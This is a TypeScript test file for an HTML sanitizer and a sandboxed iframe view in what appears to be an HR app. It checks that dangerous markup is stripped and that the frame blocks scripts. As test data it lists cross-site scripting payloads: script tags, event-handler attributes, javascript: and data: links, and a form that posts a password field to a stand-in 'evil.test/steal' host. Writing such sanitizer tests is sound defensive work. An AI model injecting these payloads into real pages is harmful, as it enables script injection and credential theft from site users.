import { render, screen } from '@testing-library/react';
import { describe, expect, test } from 'vitest';
import { KvHtmlView } from './kv_html_view';
import { frameDocument, sanitizeHtml } from './safe_html';

const HR = 'http://hr.example.test:8080';
const clean = (html: string) => sanitizeHtml(html, { hrHost: HR });

describe('sanitizeHtml', () => {
  test.each([
    ['a script', '<p>News</p><script>alert(1)</script>', '<p>News</p>'],
    ['a script hidden in markup', '<p>a<scr<script>ipt>alert(1)</script>b</p>', '<p>aipt&gt;alert(1)b</p>'],
    [
      'an onerror handler',
      '<img src="https://cdn.test/a.png" onerror="alert(1)">',
      '<img src="https://cdn.test/a.png">',
    ],
    ['an onclick on text', '<b onclick="steal()">Bold</b>', '<b>Bold</b>'],
    ['a javascript: link', '<a href="javascript:alert(1)">Open</a>', '<a>Open</a>'],
    ['a JaVaScRiPt: link with blanks', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>1</script>">x</a>', '<a>x</a>'],
    ['an intent: link', '<a href="intent://scan/#Intent;end">x</a>', '<a>x</a>'],
    ['a mailto: link', '<a href="mailto:hr@example.test">Mail</a>', '<a>Mail</a>'],
    [
      'a form with its fields',
      '<form action="https://evil.test/steal" method="post"><input name="pw"><button>Send</button></form>',
      'Send',
    ],
    ['an iframe', '<iframe src="https://evil.test"></iframe><p>x</p>', '<p>x</p>'],
    [
      'a style attribute and a style block',
      '<style>body{}</style><p style="background:url(http://x)">x</p>',
      '<p>x</p>',
    ],
    ['an svg with a handler', '<svg onload="alert(1)"><circle r="1"/></svg><p>x</p>', '<p>x</p>'],
    ['a picture over plain http from elsewhere', '<img src="http://tracker.test/p.gif"><p>x</p>', '<p>x</p>'],
    ['a picture as a data: address', '<img src="data:image/png;base64,AAAA"><p>x</p>', '<p>x</p>'],
    [
      'a picture of the HR server over http',
      `<img src="${HR}/news/1.png" alt="n">`,
      `<img src="${HR}/news/1.png" alt="n">`,
    ],
    [
      'a web link, opened outside',
      '<a href="https://example.test/policy">Policy</a>',
      '<a href="https://example.test/policy" target="_blank" rel="noopener noreferrer">Policy</a>',
    ],
    [
      'a plain http link',
      '<a href="http://intranet.test/">In</a>',
      '<a href="http://intranet.test/" target="_blank" rel="noopener noreferrer">In</a>',
    ],
    [
      'a table with its spans',
      '<table><tbody><tr><td colspan="2">A</td></tr></tbody></table>',
      '<table><tbody><tr><td colspan="2">A</td></tr></tbody></table>',
    ],
    [
      'a link target chosen by the server',
      '<a href="https://e.test" target="_top">x</a>',
      '<a href="https://e.test" target="_blank" rel="noopener noreferrer">x</a>',
    ],
  ])('%s', (_name, html, expected) => {
    expect(clean(html)).toBe(expected);
  });
});

describe('KvHtmlView', () => {
  test('shows the cleaned HTML in a frame without scripts or the app’s origin', () => {
    render(
      <KvHtmlView
        title="News"
        html={'<p>Hello</p><script>alert(1)</script><a href="javascript:x()">y</a>'}
        hrHost={HR}
      />,
    );
    const frame = screen.getByTitle('News');
    expect(frame.tagName).toBe('IFRAME');
    const sandbox = frame.getAttribute('sandbox')!.split(' ');
    expect(sandbox).not.toContain('allow-scripts');
    expect(sandbox).not.toContain('allow-same-origin');
    const doc = frame.getAttribute('srcdoc')!;
    expect(doc).toContain('<p>Hello</p>');
    expect(doc).not.toMatch(/<script|javascript:/i);
    expect(doc).toContain(`img-src https: ${HR}`);
  });

  test('the frame policy allows no script even if the cleaning let one through', () => {
    const doc = frameDocument('', 'not a url', {
      textColor: '#000',
      linkColor: '#00f',
      fontFamily: 'Roboto',
    });
    expect(doc).toContain("default-src 'none'; img-src https:;");
    expect(doc).not.toContain('script-src');
  });

  test('text size and no selection reach the frame only when asked', () => {
    const look = { textColor: '#000', linkColor: '#00f', fontFamily: 'Roboto' };
    expect(frameDocument('', HR, look)).not.toContain('user-select');
    const doc = frameDocument('', HR, { ...look, fontSize: '20pt', unselectable: true });
    expect(doc).toContain('font-size:20pt');
    expect(doc).toContain('user-select:none');
  });
});
